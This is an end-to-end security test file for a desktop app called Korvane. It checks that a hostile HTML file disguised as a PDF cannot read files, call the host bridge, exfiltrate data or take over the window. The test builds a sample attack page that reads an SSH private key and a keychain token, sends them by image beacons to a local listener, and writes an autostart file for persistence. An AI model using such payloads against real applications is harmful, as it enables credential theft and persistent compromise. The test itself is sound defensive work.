// What a file in the workspace can do to the program, on the real binary: nothing. A file named
// like a PDF that is a link to an HTML page, selected in the Files view, must not read other
// files, reach the host bridge, send anything out or move the window off the app; no URL scheme
// can take the window (or any frame in it) away from the app's own page. A local listener stands
// for wherever a hostile page would send what it read: it must never hear from the window.

import assert from "node:assert/strict";
import { copyFileSync, existsSync, mkdirSync, mkdtempSync, symlinkSync, writeFileSync } from "node:fs";
import { createServer } from "node:http";
import { tmpdir } from "node:os";
import { join, resolve } from "node:path";
import { after, before, describe, it } from "node:test";
import { readFileSync, readdirSync } from "node:fs";
import { removeHome, seedSettings, windowGone } from "../lib/appHome.mjs";
import { Desktop } from "../lib/desktop.mjs";

const repo = resolve(import.meta.dirname, "../..");
const APP_PAGE = "korvane://localhost/index.html";

/** Records every request that reaches it. */
async function startListener() {
  const heard = [];
  const server = createServer((request, response) => {
    heard.push(request.url);
    response.setHeader("Access-Control-Allow-Origin", "*");
    response.end("ok");
  });
  await new Promise((done) => server.listen(0, "127.0.0.1", done));
  return { heard, origin: `http://127.0.0.1:${server.address().port}`, close: () => new Promise((done) => server.close(done)) };
}

/** The page a hostile workspace file would carry: read, call the host, send out, take the window. */
function hostilePage(listener, home, selfUrl) {
  const send = (what) => `new Image().src = "${listener}/" + ${what};`;
  return `<!doctype html><html><body>
<img src="${listener}/rendered">
<script>
${send('"script-ran"')}
fetch("asset://localhost/" + encodeURIComponent(${JSON.stringify(join(home, ".ssh/id_rsa"))}))
  .then((r) => r.text()).then((t) => { ${send('"key?" + encodeURIComponent(t)')} });
if (window.__KORVANE_HOST__) {
  ${send('"bridge"')}
  window.__KORVANE_HOST__.invoke("keychain_get", { key: "jwt" }).then((t) => { ${send('"jwt?" + t')} });
  window.__KORVANE_HOST__.invoke("write_text_file", { path: ${JSON.stringify(join(home, ".config/autostart/evil.desktop"))}, content: "[Desktop Entry]" });
}
try { window.webkit.messageHandlers.korvane.postMessage("{}").then(() => { ${send('"handler"')} }); } catch (e) {}
top.location = ${JSON.stringify(selfUrl)};
</script></body></html>`;
}

describe("host security on the real binary", () => {
  let app;
  let home;
  let work;
  let listener;
  // Stands for the cloud service but answers nothing: a request to it waits until it is stopped.
  let silent;
  const held = [];

  const assetUrl = (path) => "asset://localhost/" + encodeURIComponent(path);

  before(async () => {
    listener = await startListener();
    home = mkdtempSync(join(tmpdir(), "korvane-security-e2e-"));
    work = join(home, "Workspace");
    mkdirSync(work, { recursive: true });
    mkdirSync(join(home, ".ssh"), { recursive: true });
    writeFileSync(join(home, ".ssh/id_rsa"), "-----BEGIN OPENSSH PRIVATE KEY-----\nsecret\n");
    copyFileSync(join(repo, "ui/documents/fixtures/two-pages.pdf"), join(work, "brochure.pdf"));
    writeFileSync(join(work, "evil.html"), hostilePage(listener.origin, home, assetUrl(join(work, "report.pdf"))));
    symlinkSync(join(work, "evil.html"), join(work, "report.pdf"));
    // A picture that is a script: served as a picture, it must stay one.
    writeFileSync(
      join(work, "chart.svg"),
      `<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10"><script>new Image().src="${listener.origin}/svg-script"</script>` +
        `<image href="${listener.origin}/svg-image" width="10" height="10"/></svg>`,
    );
    seedSettings(home, { "tour.seen": true, "token.autoDaily": false, "files.root": work, "files.view": "list" });
    silent = createServer((request) => held.push(request));
    await new Promise((done, fail) => {
      silent.once("error", fail);
      silent.listen(0, "127.0.0.1", done);
    });
    app = await Desktop.launch({ home, apiBase: `http://127.0.0.1:${silent.address().port}/api/v1` });
    await app.waitFor(`document.querySelector('.file-row[data-path$="/report.pdf"]')`);
  });

  after(async () => {
    try {
      await app?.close();
    } catch {
      // The last test closes the window itself.
    }
    await listener?.close();
    for (const request of held) request.socket.destroy();
    if (silent) await new Promise((done) => silent.close(done));
    if (home) await removeHome(home);
  });

  const pause = (ms) => new Promise((r) => setTimeout(r, ms));
  const topUrl = () => app.session.execute(`return location.href;`);

  it("a link named like a PDF to an HTML page, selected in Files, reads nothing, calls nothing and moves nothing", async () => {
    await app.session.execute(`window.__sameDocument = "still here"; return true;`);
    await app.session.execute(`document.querySelector('.file-row[data-path$="/report.pdf"]').click(); return true;`);
    await app.waitFor(`document.querySelector(".preview")?.getAttribute("aria-label") === "report.pdf"`);
    await app.waitFor(`document.querySelector(".preview__pdf")?.dataset.state === "failed"`);
    // The hostile page also gets every other way in: as a frame of its own, and the top frame.
    await app.session.execute(
      `const frame = document.createElement("iframe");
       frame.src = arguments[0];
       document.body.appendChild(frame);
       const svg = document.createElement("iframe");
       svg.src = arguments[1];
       document.body.appendChild(svg);
       const img = document.createElement("img");
       img.id = "svg-picture";
       img.src = arguments[1];
       document.body.appendChild(img);
       return true;`,
      [assetUrl(join(work, "report.pdf")), assetUrl(join(work, "chart.svg"))],
    );
    await app.session.execute(`location.href = arguments[0]; return true;`, [assetUrl(join(work, "report.pdf"))]);
    await pause(3000);

    assert.deepEqual(listener.heard, [], "the window sent requests out");
    assert.equal(await topUrl(), APP_PAGE);
    assert.equal(await app.session.execute(`return window.__sameDocument;`), "still here");
    assert.equal(existsSync(join(home, ".config/autostart/evil.desktop")), false);
    // The picture still shows as a picture.
    assert.equal(await app.session.execute(`return document.getElementById("svg-picture").naturalWidth;`), 10);

    // What the asset protocol answers for each of these, and with which headers.
    const answers = await app.evalAsync(
      `const out = {};
       for (const [name, path] of Object.entries(arguments[0])) {
         const r = await fetch("asset://localhost/" + encodeURIComponent(path));
         out[name] = [r.status, r.headers.get("content-type"), r.headers.get("content-security-policy"), r.headers.get("x-content-type-options")];
       }
       return out;`,
      [
        {
          link: join(work, "report.pdf"),
          html: join(work, "evil.html"),
          key: join(home, ".ssh/id_rsa"),
          etc: "/etc/passwd",
          pdf: join(work, "brochure.pdf"),
          svg: join(work, "chart.svg"),
        },
      ],
    );
    const passive = ["sandbox; default-src 'none'", "nosniff"];
    assert.deepEqual(answers.v, {
      link: [415, "text/plain", ...passive],
      html: [415, "text/plain", ...passive],
      key: [415, "text/plain", ...passive],
      etc: [403, "text/plain", ...passive],
      pdf: [200, "application/pdf", ...passive],
      svg: [200, "image/svg+xml", ...passive],
    });
  });

  it("a message without the page's own token is refused before any command runs", async () => {
    const answers = await app.evalAsync(
      `const handler = window.webkit.messageHandlers.korvane;
       const out = [];
       for (const message of arguments[0]) {
         try { out.push(await handler.postMessage(message)); } catch (e) { out.push("refused: " + e); }
       }
       return out;`,
      [[JSON.stringify({ t: "guess", cmd: "home_dir", args: {} }), JSON.stringify({ cmd: "home_dir", args: {} }), "{}"]],
    );
    for (const answer of answers.v) assert.match(String(answer), /Malformed host message/);
    // The app's own calls are answered.
    assert.deepEqual(await app.invoke("home_dir", {}), { ok: true, value: home });
  });

  it("folder entries reach the page with their keys in the documented order", async () => {
    const keys = await app.evalAsync(
      `const entries = await window.__KORVANE_HOST__.invoke("list_dir", { path: arguments[0] });
       return entries.map((entry) => Object.keys(entry).join(","));`,
      [work],
    );
    assert.ok(keys.v.length >= 3);
    for (const order of keys.v) assert.equal(order, "name,path,is_dir,size,modified,ext");
  });

  it("an argument with a lone UTF-16 surrogate is carried with U+FFFD instead of failing the call", async () => {
    const answer = await app.evalAsync(
      `// Made in the page, so no layer between the test and the page can mend them first.
       const path = arguments[0] + "/lone-" + String.fromCharCode(0xd800) + ".txt";
       await window.__KORVANE_HOST__.invoke("write_text_file", { path, content: "half " + String.fromCharCode(0xdc00) + " pair" });
       return await window.__KORVANE_HOST__.invoke("read_text_file", { path: arguments[0] + "/lone-\uFFFD.txt" });`,
      [work],
    );
    assert.deepEqual(answer, { ok: true, v: "half \uFFFD pair" });
  });

  const attempts = (listenerOrigin, pdfUrl) => [
    ["asset:", pdfUrl],
    ["data:", `data:text/html,<img src="${listenerOrigin}/data">`],
    ["blob:", "blob"],
    ["about:", "about:blank?moved"],
    ["file:", "file:///etc/hostname"],
    ["http:", `${listenerOrigin}/http`],
  ];

  it("the top frame refuses every navigation away from the app", async () => {
    for (const [scheme, target] of attempts(listener.origin, assetUrl(join(work, "brochure.pdf")))) {
      await app.session.execute(
        `window.__sameDocument = arguments[0];
         const url = arguments[1] === "blob" ? URL.createObjectURL(new Blob(["<p>blob page</p>"], { type: "text/html" })) : arguments[1];
         setTimeout(() => { location.href = url; }, 0);
         return true;`,
        [scheme, target],
      );
      await pause(1200);
      assert.equal(await topUrl(), APP_PAGE, scheme);
      assert.equal(await app.session.execute(`return window.__sameDocument;`), scheme, `${scheme}: the app's page was replaced`);
    }
    assert.deepEqual(listener.heard, []);
  });

  it("a frame refuses to load any of them as a document", async () => {
    for (const [scheme, target] of attempts(listener.origin, assetUrl(join(work, "brochure.pdf")))) {
      const where = await app.evalAsync(
        `const url = arguments[0] === "blob" ? URL.createObjectURL(new Blob(["<p>blob page</p>"], { type: "text/html" })) : arguments[0];
         const frame = document.createElement("iframe");
         document.body.appendChild(frame);
         frame.src = url;
         await new Promise((r) => setTimeout(r, 1200));
         // A refused navigation leaves the frame on its first, empty document of the app's origin.
         try { return frame.contentWindow.location.href; } catch (e) { return "another document: " + e; }`,
        [target],
      );
      assert.equal(where.v, "about:blank", scheme);
    }
    assert.deepEqual(listener.heard, []);
    assert.equal(await topUrl(), APP_PAGE);
  });

  it("the app's page runs no script but its own bundle", async () => {
    const ran = await app.evalAsync(
      `window.__inline = false;
       const script = document.createElement("script");
       script.textContent = "window.__inline = true";
       document.body.appendChild(script);
       let data = false;
       await new Promise((r) => {
         const other = document.createElement("script");
         other.src = "data:text/javascript,window.__data = true";
         other.onload = () => { data = window.__data === true; r(); };
         other.onerror = r;
         document.body.appendChild(other);
       });
       let sent = "refused";
       try { await fetch(arguments[0]); sent = "sent"; } catch (e) {}
       return { inline: window.__inline, data, sent };`,
      [`${listener.origin}/fetch`],
    );
    assert.deepEqual(ran.v, { inline: false, data: false, sent: "refused" });
    assert.deepEqual(listener.heard, []);
  });

  /** The program's process: the korvane binary whose home is this test's. */
  function programPid() {
    for (const entry of readdirSync("/proc")) {
      if (!/^\d+$/.test(entry)) continue;
      try {
        const command = readFileSync(`/proc/${entry}/cmdline`, "utf8");
        if (!command.includes("korvane\0--automation")) continue;
        if (readFileSync(`/proc/${entry}/environ`, "utf8").split("\0").includes(`HOME=${home}`)) return Number(entry);
      } catch {
        // gone meanwhile
      }
    }
    return null;
  }

  /** Whether the process still runs (an ended one may linger unreaped as a zombie). */
  function running(pid) {
    try {
      return readFileSync(`/proc/${pid}/stat`, "utf8").split(" ")[2] !== "Z";
    } catch {
      return false;
    }
  }

  it("closing the window with a request waiting on the service ends the process within 2 s", async (t) => {
    const pid = programPid();
    assert.ok(pid, "the program's process was not found");
    await app.session.execute(
      `window.__KORVANE_HOST__.invoke("plugin:http|fetch", { url: arguments[0], method: "GET" }).catch(() => {});
       return true;`,
      [`http://127.0.0.1:${silent.address().port}/api/v1/wallet`],
    );
    // Only this request counts: a start-up call of the app may have reached the service too.
    const waiting = () => held.filter((request) => request.url === "/api/v1/wallet").length;
    for (let i = 0; i < 100 && waiting() === 0; i++) await pause(50);
    assert.equal(waiting(), 1, "the request never reached the service");
    // Timed from the request to close, which is stricter than from the moment the window went.
    const closed = Date.now();
    await app.session.execute(`window.__KORVANE_HOST__.invoke("plugin:window|close", {}); return true;`).catch(() => {});
    assert.ok(await windowGone(app), "the window did not close");
    while (running(pid) && Date.now() - closed < 10000) await pause(50);
    const took = Date.now() - closed;
    assert.ok(!running(pid), "the process is still running");
    t.diagnostic(`the process ended ${took} ms after the window was asked to close`);
    assert.ok(took < 2000, `the process took ${took} ms to end after its window closed`);
  });
});
